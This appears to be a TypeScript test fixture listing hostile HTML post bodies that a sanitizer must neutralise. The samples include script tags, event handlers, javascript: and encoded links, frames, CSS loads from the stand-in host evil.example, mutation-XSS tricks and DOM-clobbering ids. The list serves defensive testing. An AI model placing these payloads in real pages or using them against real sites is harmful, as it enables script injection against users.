/**
 * Post bodies that try to run something. "PWNED" stands only where code, a script address or
 * a style would be: after cleaning, it must be gone from everything that is shown or loaded.
 */
export const HOSTILE_HTML: readonly [string, string][] = [
  ['an inline script', '<p>До</p><script>PWNED()</script><p>После</p>'],
  [
    'a script with a type and a source',
    '<script type="module" src="https://evil.example/PWNED.js"></script>',
  ],
  ['an unclosed script', '<p>Текст</p><script>PWNED()'],
  ['an image error handler', '<img src="x" onerror="PWNED()">'],
  ['a load handler on a real picture', '<img src="https://cdn.example/a.png" onload="PWNED()">'],
  ['a handler without quotes', '<img src=x onerror=PWNED()>'],
  ['a click handler on a link', '<a href="#top" onclick="PWNED()">наверх</a>'],
  ['a script link', '<a href="javascript:PWNED()">ссылка</a>'],
  ['a script link in mixed case and spaces', '<a href="  JaVaScRiPt:PWNED()">ссылка</a>'],
  ['an entity-encoded script link', '<a href="&#106;avascript:PWNED()">ссылка</a>'],
  ['a data page link', '<a href="data:text/html,<script>PWNED()</script>">ссылка</a>'],
  [
    'an image map whose area leads away',
    '<img src="https://cdn.example/a.png" usemap="#m"><map name="m"><area href="https://evil.example/PWNED" shape="rect" coords="0,0,9,9"></map>',
  ],
  ['a frame', '<iframe src="https://evil.example/PWNED"></iframe>'],
  ['a script frame', '<iframe srcdoc="<script>PWNED()</script>"></iframe>'],
  ['an object', '<object data="https://evil.example/PWNED.swf"></object>'],
  ['an embed', '<embed src="https://evil.example/PWNED.swf">'],
  ['a drawing with a handler', '<svg onload="PWNED()"><circle r="5"/></svg>'],
  ['a drawing script', '<svg><script>PWNED()</script></svg>'],
  ['a style sheet', '<style>body { background: url("https://evil.example/PWNED") }</style>'],
  ['an inline style', '<p style="position:fixed;inset:0;background:url(PWNED)">текст</p>'],
  ['a form', '<form action="https://evil.example/PWNED"><button>Отправить</button></form>'],
  ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/PWNED">'],
  ['a base address', '<base href="https://evil.example/PWNED/">'],
  ['a linked sheet', '<link rel="stylesheet" href="https://evil.example/PWNED.css">'],
  ['a toggle handler', '<details open ontoggle="PWNED()"><summary>Ещё</summary></details>'],
  ['a template', '<template><img src="x" onerror="PWNED()"></template>'],
  [
    'a video poster script',
    '<video poster="javascript:PWNED()" src="https://cdn.example/v.mp4"></video>',
  ],
  [
    'a picture set',
    '<img src="https://cdn.example/a.png" srcset="https://evil.example/PWNED.png 2x">',
  ],
  [
    'markup hidden in a noscript attribute',
    '<noscript><p title="</noscript><img src=x onerror=PWNED()>"></p></noscript>',
  ],
  [
    'a formula that changes how its content is read',
    '<math><mtext><table><mglyph><style><img src=x onerror=PWNED()></style></mglyph></table></mtext></math>',
  ],
  [
    "the app's own style classes, which would lay the post over the whole screen",
    '<div class="css-view-175oi2r r-position-u8s1d r-inset-1d2f490 r-zIndex-1h5qkfa PWNED">Акция</div>',
  ],
  ['an id of the page itself', '<div id="root PWNED"><p id="PWNED-app">текст</p></div>'],
  ["a name that would shadow the page's own", '<img name="PWNED" src="https://cdn.example/a.png">'],
];
